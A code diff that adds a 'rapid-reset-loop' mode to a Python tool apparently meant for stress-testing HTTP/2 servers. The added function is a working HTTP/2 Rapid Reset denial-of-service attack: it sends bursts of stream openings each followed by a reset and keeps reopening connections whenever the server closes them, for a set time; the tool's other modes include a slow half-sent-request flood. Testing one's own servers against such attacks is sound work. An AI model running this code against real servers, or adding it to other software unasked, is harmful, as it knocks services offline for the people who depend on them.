@@ -8,6 +8,9 @@ made and has sent what it sends.
   rapid-reset HOST PORT CONNECTIONS SECONDS
       HTTP/2 connections that open streams and reset them at once, as fast as
       they can; prints how many connections the server ended (GOAWAY or close).
+  rapid-reset-loop HOST PORT CONNECTIONS SECONDS
+      The same for SECONDS, with a new connection for every one the server
+      ends; prints the streams sent and the connections used.
   half-sent HOST PORT COUNT SECONDS
       COUNT connections that each send part of a request head and then wait;
       prints how many the server closed before SECONDS ran out.
@@ -152,6 +155,51 @@ def rapid_reset(host, port, connections, seconds):
     print(len(ended))
 
 
+def rapid_reset_loop(host, port, connections, seconds):
+    """Keeps CONNECTIONS attacking connections for SECONDS, opening a new one
+    whenever the server ends one; prints the streams opened and the
+    connections used."""
+    block = request_block(f"{host}:{port}", "/api/features")
+    deadline = time.monotonic() + seconds
+    live = {}
+    opened = 0
+    streams = 0
+    while time.monotonic() < deadline:
+        while len(live) < connections:
+            try:
+                s = connect(host, port)
+                s.sendall(PREFACE + frame(4, 0, 0))
+            except OSError:
+                time.sleep(0.01)
+                continue
+            live[s] = 1
+            opened += 1
+        for s in list(live):
+            batch = bytearray()
+            stream = live[s]
+            for _ in range(100):
+                batch += frame(1, 0x5, stream, block)
+                batch += frame(3, 0, stream, struct.pack(">I", 8))
+                stream += 2
+            ended = stream > 0x7FFFFF00
+            try:
+                s.send(batch)
+                live[s] = stream
+                streams += 100
+            except BlockingIOError:
+                pass
+            except OSError:
+                ended = True
+            if not ended:
+                ended = closed_by_peer(s)
+            if ended:
+                del live[s]
+                s.close()
+    for s in live:
+        s.close()
+    print(streams, opened)
+
+
 def hold_until_closed(sockets, seconds):
     deadline = time.monotonic() + seconds
     poller = select.poll()
@@ -288,6 +336,8 @@ def main(argv):
     mode, host, port = argv[1], argv[2], int(argv[3])
     if mode == "rapid-reset":
         rapid_reset(host, port, int(argv[4]), float(argv[5]))
+    elif mode == "rapid-reset-loop":
+        rapid_reset_loop(host, port, int(argv[4]), float(argv[5]))
     elif mode == "half-sent":
         half_sent(host, port, int(argv[4]), float(argv[5]))
     elif mode == "silent":
